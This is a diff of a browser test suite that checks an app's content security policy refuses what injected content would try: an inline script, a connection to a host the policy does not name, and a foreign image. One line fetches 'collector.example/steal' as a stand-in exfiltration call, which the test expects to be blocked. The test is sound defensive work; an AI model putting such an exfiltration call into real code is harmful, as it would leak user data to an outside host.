@@ -6,7 +6,10 @@ import { openApp, type Problem } from './harness';
 // The road itself runs under the policy in every other browser test: the harness counts each
 // violation as a problem. Here the policy is shown to refuse what it is there to refuse.
 
-/** Tries what injected content would: an inline script, a plugin, a foreign connection and picture. */
+/**
+ * Tries what injected content would: an inline script, a connection the policy does not name (HTTPS
+ * hosts are named, for the web view's check of the pages it frames) and a foreign picture.
+ */
 async function tryWhatInjectedContentWould(page: Page): Promise<Record<string, boolean>> {
   return page.evaluate(async () => {
     const ran = window as unknown as { inlineRan?: boolean };
@@ -15,7 +18,7 @@ async function tryWhatInjectedContentWould(page: Page): Promise<Record<string, b
     document.head.append(script);
     let connected = true;
     try {
-      await fetch('https://collector.example/steal', { mode: 'no-cors' });
+      await fetch('http://collector.example/steal', { mode: 'no-cors' });
     } catch {
       connected = false;
     }
@@ -38,7 +41,7 @@ function refusedBy(problems: readonly Problem[]): string[] {
 }
 
 describe('the content security policy', () => {
-  it('refuses inline scripts, foreign connections and foreign pictures in the app', async () => {
+  it('refuses inline scripts, connections it does not name and foreign pictures in the app', async () => {
     const asked: string[] = [];
     const { page, problems } = await openApp({
       fixtures: async (route, request) => {
